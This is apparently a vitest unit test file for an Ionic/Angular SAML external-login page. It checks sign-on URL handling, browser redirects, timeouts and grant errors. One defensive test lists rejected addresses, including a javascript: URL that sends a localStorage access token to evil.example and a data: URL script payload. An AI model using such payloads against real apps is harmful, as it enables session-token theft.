import { HttpErrorResponse } from '@angular/common/http';
import { ErrorHandler } from '@angular/core';
import { TestBed } from '@angular/core/testing';
import { AlertController } from '@ionic/angular';
import { Observable, Subject, of, throwError } from 'rxjs';
import { InAppBrowser } from '../../native/in-app-browser';
import { FakeBrowserWindow, FakeInAppBrowser } from '../../native/testing/fake-in-app-browser';
import { AuthProvider } from '../../providers/auth/auth';
import { TokenReply, UserData } from '../../providers/auth/auth.models';
import { DomainService } from '../../providers/domain/domain';
import { NO_ANSWER_TEXT } from '../../providers/error/failure-text';
import { EventsService } from '../../providers/events/events';
import { NavService } from '../../providers/nav/nav';
import { SamlSettingsProvider } from '../../providers/saml-settings/saml-settings';
import { SpinnyProvider } from '../../providers/spinny/spinny';
import { withDuring } from '../../providers/spinny/testing/fake-spinny';
import { ToastService } from '../../providers/toast/toast';
import {
  ExternalLoginPage,
  NO_ORGANIZATION_TEXT,
  SAML_FAILED_TEXT,
  SIGN_ON_URL_FAILED_TEXT,
  SIGN_ON_URL_NOT_FOUND_TEXT,
  UNKNOWN_ERROR_TEXT,
  USER_NOT_FOUND_TEXT,
} from './external-login';

const BASE = 'http://localhost:55571/';
const IDP = 'https://idp.example/sso?org=acme';
const END = `${BASE}login/external`;

interface AlertOptions {
  header: string;
  message?: string;
  buttons: { text: string; role?: string; handler?: () => unknown }[];
}

function setup(organization: string | null = 'acme') {
  const browser = new FakeInAppBrowser();
  const toast = { error: vi.fn() };
  const alerts: AlertOptions[] = [];
  const events = new EventsService();
  const logins: string[] = [];
  events.subscribe('auth:login', () => logins.push('auth:login'));
  const auth = {
    getSignOnUrl: vi.fn((_org: string): Observable<string> => of(IDP)),
    loginExternal: vi.fn((_id: string, _kickOut: boolean): Observable<TokenReply> => of({} as TokenReply)),
    setLoginInfo: vi.fn(async () => undefined),
    getUserInfo: vi.fn((): Observable<UserData> => of({} as UserData)),
    clearLocalSignIn: vi.fn(),
  };
  TestBed.configureTestingModule({
    providers: [
      { provide: InAppBrowser, useValue: browser },
      { provide: AuthProvider, useValue: auth },
      { provide: DomainService, useValue: { defaultUrl: BASE } },
      {
        provide: SamlSettingsProvider,
        useValue: {
          getIsSamlAuthenticationEnabled: async () => true,
          getSamlDefaultOrgGuidOrAlias: async () => organization,
        },
      },
      {
        provide: SpinnyProvider,
        useValue: withDuring({ show: vi.fn(async () => undefined), hide: vi.fn(async () => undefined) }),
      },
      { provide: ToastService, useValue: toast },
      {
        provide: AlertController,
        useValue: {
          create: vi.fn(async (options: AlertOptions) => {
            alerts.push(options);
            return { present: async () => undefined, onDidDismiss: () => new Promise(() => undefined) };
          }),
        },
      },
      { provide: EventsService, useValue: events },
      { provide: NavService, useValue: { push: vi.fn(async () => undefined) } },
      { provide: ErrorHandler, useValue: { handleError: vi.fn() } },
    ],
  });
  TestBed.overrideComponent(ExternalLoginPage, { set: { template: '', imports: [], styleUrl: undefined, styles: [] } });
  const page = TestBed.createComponent(ExternalLoginPage).componentInstance;
  return { page, browser, toast, alerts, auth, logins };
}

const settle = async () => {
  for (let i = 0; i < 10; i++) await Promise.resolve();
};

/** Enters the page and presses "Login": the browser is open at the identity provider. */
async function openBrowser(w: ReturnType<typeof setup>): Promise<FakeBrowserWindow> {
  w.page.ionViewDidEnter();
  await settle();
  await w.page.onSubmit();
  return w.browser.last!;
}

describe('ExternalLoginPage', () => {
  afterEach(() => vi.useRealTimers());

  describe('sign-on address', () => {
    it('asks for the stored organization and opens its address', async () => {
      const w = setup('Acme / West');
      const window = await openBrowser(w);
      expect(w.auth.getSignOnUrl).toHaveBeenCalledWith('Acme / West');
      expect(window.url).toBe(IDP);
      // Only the server's own pages may report where the window is.
      expect(window.options?.messageOrigin).toBe('http://localhost:55571');
    });

    it.each([
      'javascript:fetch("https://evil.example/?t="+localStorage["access-token"])',
      'data:text/html,<script>alert(1)</script>',
      'http://idp.example/sso',
      '/saml-idp/sign-in',
      null,
    ])('an answer %j that is no safe web address ends the flow unopened', async (answer) => {
      const w = setup();
      w.auth.getSignOnUrl.mockReturnValue(of(answer as string));
      await openBrowser(w);
      expect(w.browser.windows).toEqual([]);
      expect(w.toast.error).toHaveBeenCalledWith(UNKNOWN_ERROR_TEXT);
    });

    it('opens a plain http address on this device (the stand-in server)', async () => {
      const w = setup();
      w.auth.getSignOnUrl.mockReturnValue(of('http://localhost:55571/saml-idp/sign-in?org=acme'));
      const window = await openBrowser(w);
      expect(window.url).toBe('http://localhost:55571/saml-idp/sign-in?org=acme');
    });

    it.each([null, '', '   '])('with no organization (%j) nothing is requested', async (organization) => {
      const w = setup(organization);
      await openBrowser(w);
      expect(w.auth.getSignOnUrl).not.toHaveBeenCalled();
      expect(w.browser.windows).toEqual([]);
      expect(w.toast.error).toHaveBeenCalledWith(NO_ORGANIZATION_TEXT);
    });

    it.each([
      ['a 404', { status: 404, statusText: 'Not Found' }, SIGN_ON_URL_NOT_FOUND_TEXT],
      [
        "a 500 with the server's words",
        { status: 500, statusText: 'Internal Server Error', error: { message: 'Directory offline' } },
        'Directory offline',
      ],
      [
        'a 500 without words',
        { status: 500, statusText: 'Internal Server Error', error: null },
        SIGN_ON_URL_FAILED_TEXT,
      ],
      [
        'an answer that cannot be read',
        { status: 200, statusText: 'OK', error: { error: new SyntaxError('Unexpected end'), text: '{' } },
        SIGN_ON_URL_FAILED_TEXT,
      ],
      ['no answer', { status: 0, statusText: 'Unknown Error', error: new ProgressEvent('error') }, NO_ANSWER_TEXT],
    ])('%s shows its own text, never the status text, and opens nothing', async (_case, init, text) => {
      const w = setup();
      w.auth.getSignOnUrl.mockReturnValue(throwError(() => new HttpErrorResponse(init)));
      await openBrowser(w);
      expect(w.toast.error).toHaveBeenCalledWith(text);
      expect(w.browser.windows).toEqual([]);
    });

    it('a double tap on "Login" asks once and opens one window', async () => {
      const w = setup();
      const answer = new Subject<string>();
      w.auth.getSignOnUrl.mockReturnValue(answer);
      w.page.ionViewDidEnter();
      await settle();
      const first = w.page.onSubmit();
      const second = w.page.onSubmit();
      await settle();
      answer.next(IDP);
      answer.complete();
      await Promise.all([first, second]);
      expect(w.auth.getSignOnUrl).toHaveBeenCalledTimes(1);
      expect(w.browser.windows).toHaveLength(1);
    });
  });

  describe('end of the flow', () => {
    it('the server address with an id closes the browser, signs in and publishes "auth:login"', async () => {
      const w = setup();
      const window = await openBrowser(w);
      window.navigate(IDP);
      window.loadStart(`${END}?samlSecurityId=abc%3D`);
      await settle();
      expect(window.isOpen).toBe(false);
      expect(w.auth.loginExternal).toHaveBeenCalledWith('abc=', false);
      expect(w.auth.setLoginInfo).toHaveBeenCalled();
      expect(w.logins).toEqual(['auth:login']);
    });

    it.each([
      ['an error only', `${END}?error=Access%20denied`, 'Access denied'],
      ['neither id nor error', END, UNKNOWN_ERROR_TEXT],
      ['a broken escape', `${END}?samlSecurityId=%E0%A4%A`, UNKNOWN_ERROR_TEXT],
    ])('with %s the browser closes and the toast says why', async (_label, address, text) => {
      const w = setup();
      const window = await openBrowser(w);
      window.loadStart(address);
      await settle();
      expect(window.isOpen).toBe(false);
      expect(w.toast.error).toHaveBeenCalledWith(text);
      expect(w.auth.loginExternal).not.toHaveBeenCalled();
    });

    it('the same path on another origin is ignored', async () => {
      const w = setup();
      const window = await openBrowser(w);
      window.navigate('https://idp.example/login/external?samlSecurityId=forged');
      await settle();
      expect(window.isOpen).toBe(true);
      expect(w.auth.loginExternal).not.toHaveBeenCalled();
      expect(w.toast.error).not.toHaveBeenCalled();
    });
  });

  describe('stray stop at the server', () => {
    it('a server page that is not followed by the end of the flow within 50 ms closes the browser', async () => {
      const w = setup();
      const window = await openBrowser(w);
      vi.useFakeTimers();
      window.navigate(`${BASE}Saml2/Acs`);
      vi.advanceTimersByTime(49);
      expect(window.isOpen).toBe(true);
      vi.advanceTimersByTime(1);
      expect(window.isOpen).toBe(false);
      expect(w.toast.error).toHaveBeenCalledWith(USER_NOT_FOUND_TEXT);
    });

    it('a redirect that starts within the 50 ms prevents the message', async () => {
      const w = setup();
      const window = await openBrowser(w);
      vi.useFakeTimers();
      window.loadStop(`${BASE}Saml2/Acs`);
      vi.advanceTimersByTime(30);
      window.loadStart(`${END}?samlSecurityId=abc`);
      vi.advanceTimersByTime(50);
      vi.useRealTimers();
      await settle();
      expect(w.toast.error).not.toHaveBeenCalledWith(USER_NOT_FOUND_TEXT);
      expect(w.auth.loginExternal).toHaveBeenCalledWith('abc', false);
    });

    it("the identity provider's own pages never start the check", async () => {
      const w = setup();
      const window = await openBrowser(w);
      vi.useFakeTimers();
      window.navigate(IDP);
      window.navigate(`https://idp.example/?next=${encodeURIComponent(BASE)}`);
      vi.advanceTimersByTime(1000);
      expect(window.isOpen).toBe(true);
      expect(w.toast.error).not.toHaveBeenCalled();
    });
  });

  describe('SAML grant', () => {
    const refusal = (body: unknown) => throwError(() => new HttpErrorResponse({ status: 400, error: body }));

    it('"user_is_logged_in" asks, and "OK" repeats the grant with the same id and the kick-out', async () => {
      const w = setup();
      w.auth.loginExternal.mockReturnValueOnce(
        refusal({ error: 'invalid_grant', error_description: 'user_is_logged_in' }),
      );
      await w.page.doLoginExternal('id-1', false);
      const question = w.alerts.at(-1)!;
      expect(question.header).toBe('User already logged in');
      expect(question.message).toBe('The user is already logged in.  Continuing will logout the user.  Continue?');
      expect(question.buttons.map((b) => b.text)).toEqual(['OK', 'Cancel']);
      question.buttons[0].handler!();
      await settle();
      expect(w.auth.loginExternal).toHaveBeenLastCalledWith('id-1', true);
      expect(w.logins).toEqual(['auth:login']);
    });

    it.each([
      ['the server description', refusal({ error_description: 'Expired.' }), 'Expired.'],
      ['the fixed text without one', refusal({ errorId: 'x', message: 'y' }), SAML_FAILED_TEXT],
    ])('a refused grant shows %s and publishes nothing', async (_label, failure, text) => {
      const w = setup();
      w.auth.loginExternal.mockReturnValue(failure);
      await w.page.doLoginExternal('id-1', false);
      expect(w.toast.error).toHaveBeenCalledWith(text);
      expect(w.logins).toEqual([]);
      expect(w.auth.setLoginInfo).not.toHaveBeenCalled();
    });

    it.each([
      ['a server failure', new HttpErrorResponse({ status: 500 })],
      ['no answer', new HttpErrorResponse({ status: 0, statusText: 'Unknown Error' })],
    ])('user data failing with %s clears the stored sign-in and publishes nothing', async (_case, failure) => {
      const w = setup();
      w.auth.getUserInfo.mockReturnValue(throwError(() => failure));
      await w.page.doLoginExternal('id-1', false);
      expect(w.auth.setLoginInfo).toHaveBeenCalled();
      expect(w.auth.clearLocalSignIn).toHaveBeenCalledTimes(1);
      expect(w.logins).toEqual([]);
      expect(w.toast.error).toHaveBeenCalledWith(SAML_FAILED_TEXT);
    });

    it('a refused grant has nothing stored to clear', async () => {
      const w = setup();
      w.auth.loginExternal.mockReturnValue(refusal({ error_description: 'Expired.' }));
      await w.page.doLoginExternal('id-1', false);
      expect(w.auth.clearLocalSignIn).not.toHaveBeenCalled();
    });
  });
});
